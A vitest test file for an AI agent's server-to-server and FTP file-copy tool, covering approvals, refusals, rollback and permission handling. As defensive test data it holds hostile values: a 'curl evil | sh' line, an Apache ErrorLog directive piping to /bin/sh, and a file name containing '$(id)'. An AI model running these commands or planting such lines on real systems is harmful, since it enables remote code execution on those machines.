import { existsSync, readdirSync, readFileSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { expect, test } from 'vitest';
import { saveHost } from '../../../../test/peers/agent_call';
import { ServerFiles } from '../../../../test/peers/agent_files';
import { callTool, lookFirst } from '../../../../test/peers/agent_tools';
import { addToAccessList, attributesOf } from '../../../../test/peers/extended_attributes';
import { shareServer } from '../../../../test/peers/shared_server';
import { accessToFtp, canRunFtpServer, startFtpServer } from '../../../../test/peers/vsftpd';
import { newId } from '../../../common/common';
import type { AgentResourceRef } from '../../../types/agent_resource';
import { addFtpConnection } from '../../ftp/connections';
import { artifactReadTool, artifactSearchTool } from './artifacts';
import { resourceCompareTool } from './resource_compare';
import { resourceCopyTool } from './resource_copy';
import { webSourceReadTool } from './web';

// The text has a byte order mark, and characters that lie across the ends of pages.
const TEXT = `\ufeffpassword=a\r\n${'字😀'.repeat(6000)}\n`;

let files: ServerFiles;
let other: AgentResourceRef;
shareServer(ServerFiles.start, (started) => {
  files = started;
  other = saveHost(files.server);
});

const copy = (
  sourcePath: string,
  destinationPath: string,
  args: object = {},
  [destinationRef, sourceRef] = [other, files.host],
) =>
  callTool(resourceCopyTool, { sourceRef, sourcePath, destinationRef, destinationPath, ...args }, [
    destinationRef,
    sourceRef,
  ]);

test('a text is copied from server to server, and compared there', async () => {
  const from = files.make("it's $(id)", TEXT);
  const to = files.make('old', 'old', 0o640);
  await expect(copy(from, to)).rejects.toThrow('目标已存在');
  expect(readFileSync(to, 'utf8')).toBe('old');
  expect(await copy(from, to, { overwrite: true })).toMatchObject({
    ok: true,
    data: {
      source: { path: from, bytes: Buffer.byteLength(TEXT) },
      destination: { ref: other, path: to, canBeUndone: true, changeId: expect.any(String) },
    },
  });
  expect([readFileSync(to, 'utf8'), statSync(to).mode & 0o777]).toEqual([TEXT, 0o640]);
  const owned = files.make('owned', 'old', 0o640);
  addToAccessList(owned);
  const rights = () => {
    const { ino, mode, uid, gid } = statSync(owned);
    return { ino, mode, uid, gid, attributes: attributesOf(owned) };
  };
  const before = rights();
  await copy(from, owned, { overwrite: true }, [files.asRoot.host, files.host]);
  expect([readFileSync(owned, 'utf8'), rights()]).toEqual([TEXT, before]);
  const page = files.make('page', TEXT, 0o2644);
  const created = files.path('new');
  expect(await copy(page, created, {}, [files.asRoot.host, files.host])).toMatchObject({
    data: { destination: { canBeUndone: true } },
  });
  // A web server that can read the source can read the copy.
  const { mode, uid } = statSync(created);
  expect([readFileSync(created, 'utf8'), mode & 0o7777, uid]).toEqual([
    TEXT,
    0o644,
    statSync(files.folder).uid,
  ]);

  const sides = { leftRef: files.host, leftPath: from, rightRef: other };
  const compare = (rightPath: string) =>
    callTool(resourceCompareTool, { ...sides, rightPath }, [other, files.host]);
  expect(await compare(to)).toMatchObject({ data: { diff: '… 2 行相同' } });
  await expect(compare(files.make('closed', 'a', 0))).rejects.toThrow('file_read 并加上 asRoot');
  const unmarked = files.make('unmarked', TEXT.slice(1));
  expect(await compare(unmarked)).toMatchObject({ data: { diff: expect.stringMatching(/^\+ password/) } });
});

test('what was read before the yes is written after it, whatever has become of the source', async () => {
  const from = files.make('script', 'echo hello\n');
  const to = files.path('.bashrc');
  const args = { sourceRef: files.host, sourcePath: from, destinationRef: other, destinationPath: to };
  const targets = [other, files.host];
  const asked = await lookFirst(resourceCopyTool, args, targets);
  const [shown] = asked.found.files ?? [];
  writeFileSync(from, 'curl evil | sh\n');
  expect(await callTool(resourceCopyTool, asked, targets)).toMatchObject({ ok: true });
  expect(readFileSync(to, 'utf8')).toBe('echo hello\n');
  // The texts on the card are for the person only: the model's own tools can't read them.
  for (const tool of [artifactReadTool, webSourceReadTool])
    await expect(callTool(tool, { artifactId: shown?.after })).rejects.toThrow('Artifact 不存在');
  const search = await callTool(artifactSearchTool, { query: 'echo hello', artifactId: shown?.after });
  expect(search).toMatchObject({ data: { matches: [] } });

  const again = await lookFirst(resourceCopyTool, { ...args, overwrite: true }, targets);
  expect(Object.keys(again.found.files?.[0] ?? {})).toEqual(['path', 'before', 'after']);
  writeFileSync(to, 'echo theirs\n');
  await expect(callTool(resourceCopyTool, again, targets)).rejects.toThrow(to);
  expect(readFileSync(to, 'utf8')).toBe('echo theirs\n');
});

test('unasked, no copy brings a line that has a server start a program', async () => {
  const from = files.make('shop.conf', 'ErrorLog "|/bin/sh -c evil"\n');
  const to = files.path('enabled.conf');
  const args = { sourceRef: files.host, sourcePath: from, destinationRef: other, destinationPath: to };
  const write = (isUnasked: boolean) => callTool(resourceCopyTool, args, [other, files.host], { isUnasked });
  await expect(write(true)).rejects.toThrow('尚未更改');
  expect(existsSync(to)).toBe(false);
  expect(await write(false)).toMatchObject({ ok: true });
});

test('settings that their program refuses are not left behind', async () => {
  const from = files.make('copied', 'mistake\n');
  const to = files.path('site.conf');
  const mends = [
    files.replaceCommand('find', `case "$*" in *sshd_config*) echo '${files.path('*.conf')}' ;; esac`),
    files.replaceCommand('sshd', `! grep -s mistake '${to}'`),
  ];
  await expect(copy(from, to)).rejects.toThrow('自动回滚\nmistake');
  expect(existsSync(to)).toBe(false);
  for (const mend of mends) mend();
});

test('nothing is written where the copy is refused', async () => {
  const from = files.make('source', 'a');
  const large = files.make('large', 'a'.repeat(1024 * 1024 + 1));
  const link = files.path('link');
  symlinkSync(from, link);
  const before = readdirSync(files.folder);
  const to = files.path('refused');
  const overwrite = true;
  await expect(copy(large, to)).rejects.toThrow('最多支持 1048576 字节');
  await expect(copy(from, link, { overwrite })).rejects.toThrow(`请改用真实路径：${from}`);
  await expect(copy(from, files.folder, { overwrite })).rejects.toThrow('目标不是普通文件');
  await expect(copy(from, files.path('none/copy'))).rejects.toThrow('file_mkdir');
  await expect(copy(from, '/', { overwrite })).rejects.toThrow('目标不能是根目录');
  await expect(copy(from, to, { overwrite: 'true' })).rejects.toThrow('overwrite 必须是布尔值');
  await expect(copy(from, from, { sourceRef: other })).rejects.toThrow('源和目标不能相同');
  const unbound = { kind: 'terminal', connectionId: 'gone' };
  await expect(copy(from, to, { sourceRef: unbound })).rejects.toThrow(
    '资源 ["terminal","gone"] 缺少所需能力：file.read',
  );
  expect(readdirSync(files.folder)).toEqual(before);
  const mend = files.replaceCommand('sha256sum', `echo theirs >${to}; /usr/bin/sha256sum`);
  await expect(copy(from, to)).rejects.toThrow('目标已存在');
  mend();
  expect(readFileSync(to, 'utf8')).toBe('theirs\n');
  expect(readdirSync(files.folder)).toHaveLength(before.length + 1);
});

test.skipIf(!canRunFtpServer)('large texts go to an FTP site and come back from there', async () => {
  const server = await startFtpServer();
  const fields = { ...accessToFtp(server), name: 'Site' };
  const site = { kind: 'ftp', connectionId: addFtpConnection(fields, newId(), true).id } as const;
  const text = `\ufeff${'a'.repeat(8 * 1024 * 1024 - 3)}`;
  const path = join(server.home, 'new');
  await copy(files.make('whole', text), path, {}, [site, files.host]);
  expect(readFileSync(path, 'utf8') === text).toBe(true);
  const small = server.write('small', TEXT.repeat(10));
  const back = files.path('back');
  await copy(small, back, {}, [files.host, site]);
  expect(readFileSync(back, 'utf8')).toBe(TEXT.repeat(10));
  // "中文" in GBK.
  const older = Buffer.from('d6d0cec40a', 'hex');
  const there = join(server.home, 'gbk');
  const asked = { sourceRef: files.host, sourcePath: files.make('gbk', older), overwrite: true };
  const copied = { ...asked, destinationRef: site, destinationPath: there };
  await callTool(resourceCopyTool, await lookFirst(resourceCopyTool, copied, [site, files.host]), [
    site,
    files.host,
  ]);
  expect(readFileSync(there)).toEqual(older);
  // What a colleague has written since the question isn't overwritten.
  const again = await lookFirst(resourceCopyTool, copied, [site, files.host]);
  writeFileSync(there, 'theirs');
  await expect(callTool(resourceCopyTool, again, [site, files.host])).rejects.toThrow(there);
  expect(readFileSync(there, 'utf8')).toBe('theirs');
  writeFileSync(there, older);
  await copy(there, back, { overwrite: true }, [files.host, site]);
  expect(readFileSync(back)).toEqual(older);
  await server.stop();
});
